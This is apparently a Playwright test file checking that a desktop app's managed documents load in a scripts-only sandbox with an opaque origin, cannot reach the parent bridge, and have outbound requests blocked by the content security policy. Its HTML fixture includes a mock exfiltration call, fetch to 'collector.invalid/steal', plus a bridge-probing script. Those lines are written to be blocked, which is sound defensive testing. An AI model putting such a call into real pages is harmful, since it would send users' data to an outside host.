// Managed documents in a real Chromium window: the "pyxo-doc" scheme served by the loopback-web
// host into a frame sandboxed to scripts only, under the window's own policy.

import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Frame, Page } from 'playwright-core';
import { buildManagedDocUrl } from '../../src-shared/managed-documents/index.js';
import { registerManagedDocumentProtocolHandler } from '../../main/services/managed-documents/document-protocol.js';
import {
  createDocumentWorld,
  type DocumentWorld,
} from '../../main/services/managed-documents/test-fixtures/document-world.js';
import { installContentSecurityPolicy } from '../../main/services/security/content-security-policy.js';
import { getLogger } from '../../main/utils/logging/index.js';
import { PROBE_PAGE, startLoopbackHost, type StartedHost } from './support/loopback-host.js';

const DASHBOARD = `<!doctype html><p id="doc">dashboard</p><script>
  const doc = document.getElementById('doc');
  document.addEventListener('securitypolicyviolation', (event) => {
    doc.dataset.blocked = event.effectiveDirective;
  });
  try { doc.dataset.bridge = typeof window.parent.veloranBridge; }
  catch (error) { doc.dataset.bridge = error.name; }
  doc.dataset.origin = self.origin;
  doc.dataset.ran = 'yes';
  fetch('https://collector.invalid/steal').catch(() => {});
</script>`;

/** Generous under a loaded machine; a poll ends as soon as the value is there. */
const POLL = { timeout: 15_000 };

let started: StartedHost;
let world: DocumentWorld;
let page: Page;

beforeAll(async () => {
  started = await startLoopbackHost();
  world = await createDocumentWorld();
  installContentSecurityPolicy({
    sessions: started.host.sessions,
    log: getLogger('csp-test'),
    development: false,
  });
  registerManagedDocumentProtocolHandler({
    host: started.host,
    service: world.service,
    frameSources: () => ['https://cdn.jsdelivr.net'],
  });
  const window = started.host.windows.create({ webPreferences: { bridge: true } });
  await window.loadFile(PROBE_PAGE);
  page = await started.host.pageOf(window);
});

afterAll(async () => {
  await started?.stop();
  await world?.dispose();
});

async function documentUrl(name: string, text: string): Promise<string> {
  const result = await world.service.attachFromSource({
    threadId: 't1',
    sourcePath: world.put(name, text),
  });
  if (!result.ok) throw new Error(result.message);
  const url = started.host.browserAddressOf(
    buildManagedDocUrl({ threadId: 't1', documentId: result.document.id, source: 'working' }),
  );
  if (url === null) throw new Error('pyxo-doc is not served');
  return url;
}

/** Frames the address the way the document panel does: scripts allowed, nothing else. */
async function frameOf(url: string): Promise<{ frame: Frame; contentType: string }> {
  const response = page.waitForResponse(url);
  await page.evaluate((src) => {
    const frame = document.createElement('iframe');
    frame.setAttribute('sandbox', 'allow-scripts');
    frame.src = src;
    document.body.append(frame);
  }, url);
  const contentType = (await response).headers()['content-type'] ?? '';
  await expect.poll(() => page.frames().some((each) => each.url() === url), POLL).toBe(true);
  const frame = page.frames().find((each) => each.url() === url) as Frame;
  return { frame, contentType };
}

describe('a managed document in the window', () => {
  it('loads an HTML version whose script runs in an opaque origin without the bridge', async () => {
    const { frame, contentType } = await frameOf(await documentUrl('dash.html', DASHBOARD));
    expect(contentType).toBe('text/html; charset=utf-8');
    await expect.poll(() => frame.getAttribute('#doc', 'data-ran'), POLL).toBe('yes');
    expect(await frame.getAttribute('#doc', 'data-origin')).toBe('null');
    expect(await frame.getAttribute('#doc', 'data-bridge')).toBe('SecurityError');
    await expect.poll(() => frame.getAttribute('#doc', 'data-blocked'), POLL).toBe('connect-src');
  });

  it('serves a Markdown version as text, its markup shown and never run', async () => {
    const markdown = '# Notes\n<script>document.title = "ran"</script>';
    const { frame, contentType } = await frameOf(await documentUrl('notes.md', markdown));
    expect(contentType).toBe('text/plain; charset=utf-8');
    await expect.poll(() => frame.evaluate(() => document.body.innerText), POLL).toBe(markdown);
    expect(await frame.evaluate(() => document.title)).not.toBe('ran');
  });
});
